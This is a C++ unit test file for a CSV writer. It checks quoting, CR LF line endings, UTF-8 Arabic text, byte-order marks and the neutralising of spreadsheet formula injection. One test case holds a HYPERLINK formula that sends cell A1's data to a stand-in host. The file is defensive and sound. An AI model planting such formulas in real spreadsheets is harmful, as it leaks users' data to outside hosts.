// Tests of the CSV writer: quoting, and records ended by CR LF.
#include <gtest/gtest.h>

#include "CellTable.h"
#include "tables/CsvWriter.h"

using nuvrek::Cell;

using nuvrek::tables::ByteOrderMark;
using nuvrek::tables::writeCsv;

// Fields are quoted only when they hold a comma, a quote, a CR or an LF, and a quote inside is
// doubled; records end with CR LF, while a line break inside a field stays as it is; a header is
// written even when there are no rows; Arabic bytes come out as UTF-8.
TEST(WriteCsv, QuotesOnlyWhereNeededAndEndsRecordsWithCrLf)
{
    struct Case {
        const char* name;
        CellTable table;
        ByteOrderMark mark;
        std::string expected;
    };
    // In the cut cases the first flag puts an ellipsis before the text and the second puts one
    // after it: "-1" cut at the end still gets the formula apostrophe, since it begins with a
    // minus, while "=x" cut at the front gets none, because its first character is now the
    // ellipsis.
    const Case cases[] = {
        {"header only", CellTable({"a", "b"}, {}), ByteOrderMark::without, "a,b\r\n"},
        {"plain fields", CellTable({"n", "t", "e"}, {{Cell::of(5), Cell::of("x y"), Cell::empty()}}),
         ByteOrderMark::without, "n,t,e\r\n5,x y,\r\n"},
        {"comma, quote and line breaks quoted",
         CellTable({"t"}, {{Cell::of("a,b")}, {Cell::of("say \"x\"")}, {Cell::of("l\r\nm")}, {Cell::of("\n")}}),
         ByteOrderMark::without, "t\r\n\"a,b\"\r\n\"say \"\"x\"\"\"\r\n\"l\r\nm\"\r\n\"\n\"\r\n"},
        {"a tab or a backslash as it is", CellTable({"t"}, {{Cell::of("a\tb\\")}}), ByteOrderMark::without,
         "t\r\na\tb\\\r\n"},
        {"Arabic in UTF-8", CellTable({"w"}, {{Cell::of(alefLam)}}), ByteOrderMark::without,
         "w\r\n" + std::string(alefLamUtf8) + "\r\n"},
        {"a text cut short, an ellipsis where it was cut",
         CellTable({"t"},
                   {{Cell::cut("a,b", true, false)}, {Cell::cut("-1", false, true)}, {Cell::cut("=x", true, true)}}),
         ByteOrderMark::without,
         "t\r\n\"\xE2\x80\xA6"
         "a,b\"\r\n'-1\xE2\x80\xA6\r\n\xE2\x80\xA6=x\xE2\x80\xA6\r\n"},
        {"with a byte-order mark", CellTable({"w"}, {{Cell::of(alefLam)}}), ByteOrderMark::with,
         "\xEF\xBB\xBFw\r\n" + std::string(alefLamUtf8) + "\r\n"},
    };
    // SCOPED_TRACE puts the case's name on any failure, since every case runs inside one test.
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(writeCsv(c.table, c.mark), c.expected);
    }
}

// An apostrophe goes before a text whose first character is =, +, -, @, a tab or a CR; the field
// is still quoted afterwards when it holds a quote or a CR; numbers, even negative ones, and the
// empty text are written unchanged.
TEST(WriteCsv, KeepsATextThatASpreadsheetWouldRunAsAFormulaAText)
{
    struct Case {
        const char* name;
        Cell cell;
        std::string field;
    };
    // Shows that the apostrophe is chosen by the sign in front, while the Arabic letters after it
    // are still converted to UTF-8.
    const std::string minusAlefLam = std::string("-").append(alefLam);
    const Case cases[] = {
        {"an equals sign", Cell::of("=HYPERLINK(\"http://x/?q=\"&A1,\"click\")"),
         "\"'=HYPERLINK(\"\"http://x/?q=\"\"&A1,\"\"click\"\")\""},
        {"a plus sign", Cell::of("+1"), "'+1"},
        {"a minus sign", Cell::of("-2+3"), "'-2+3"},
        {"an at sign", Cell::of("@SUM(A1)"), "'@SUM(A1)"},
        {"a tab", Cell::of("\t=1"), "'\t=1"},
        {"a carriage return, quoted with it", Cell::of("\r=1"), "\"'\r=1\""},
        // Only the first character counts, and numbers stay numbers.
        {"a sign inside a text", Cell::of("a=b-c"), "a=b-c"},
        {"Arabic after a sign", Cell::of(minusAlefLam), "'-" + std::string(alefLamUtf8)},
        {"a negative number", Cell::of(-5), "-5"},
        {"an empty text", Cell::of(""), ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Every case is checked without a mark and with one; the mark comes only before the
        // header, so it changes no field. The call above gives no mark, which shows that writeCsv
        // writes none unless asked.
        EXPECT_EQ(writeCsv(CellTable({"t"}, {{c.cell}})), "t\r\n" + c.field + "\r\n");
        EXPECT_EQ(writeCsv(CellTable({"t"}, {{c.cell}}), ByteOrderMark::with), "\xEF\xBB\xBFt\r\n" + c.field + "\r\n");
    }
}
